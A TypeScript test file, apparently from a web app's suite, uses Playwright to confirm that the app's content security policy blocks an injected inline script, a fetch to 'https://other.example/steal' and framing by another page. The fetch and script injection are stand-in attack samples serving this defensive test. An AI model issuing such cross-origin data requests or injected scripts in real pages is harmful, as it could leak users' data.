/*
 * Checks from inside a running page that the content security policy holds against an inline
 * script, a request to another origin and embedding in a frame. The attempts come first and the
 * collected violations are read last, so that the records exist by then.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser } from 'playwright-core'
import { baseURL, hasChromium, launchBrowser, newPhone, takeCspViolations } from './support/browser'

describe.skipIf(!hasChromium)('the app page under its content security policy', () => {
  let browser: Browser
  beforeAll(async () => {
    browser = await launchBrowser()
  })
  afterAll(async () => {
    await browser?.close()
  })

  it('runs no injected script, calls no other server and is shown in no frame', async () => {
    const phone = await newPhone(browser)
    const page = await phone.newPage()
    await page.goto('/')
    await page.getByText('密码登录').waitFor()

    // evaluate itself is not bound by the page's policy; the script element it appends is, and so
    // its inline text must not run.
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script')
      script.textContent = 'window.injected = true'
      document.body.append(script)
      const call = await fetch('https://other.example/steal').then(() => 'sent', () => 'refused')
      return { injected: (window as unknown as { injected?: boolean }).injected === true, call }
    })
    expect(outcome).toEqual({ injected: false, call: 'refused' })

    const other = await phone.newPage()
    await other.goto(`${baseURL()}/manifest.webmanifest`)
    await other.setContent(`<iframe src="${baseURL()}/"></iframe>`)
    await expect.poll(() => other.frames()[1]?.url()).toMatch(/^chrome-error:/)

    const refused = takeCspViolations()
    // These records tie the outcomes to the policy: the request to the other host could also have
    // failed for lack of a network.
    expect(refused.some((v) => v.startsWith('script-src-elem refused inline'))).toBe(true)
    expect(refused.some((v) => v.startsWith('connect-src refused https://other.example/steal'))).toBe(true)
    await phone.close()
  })
})
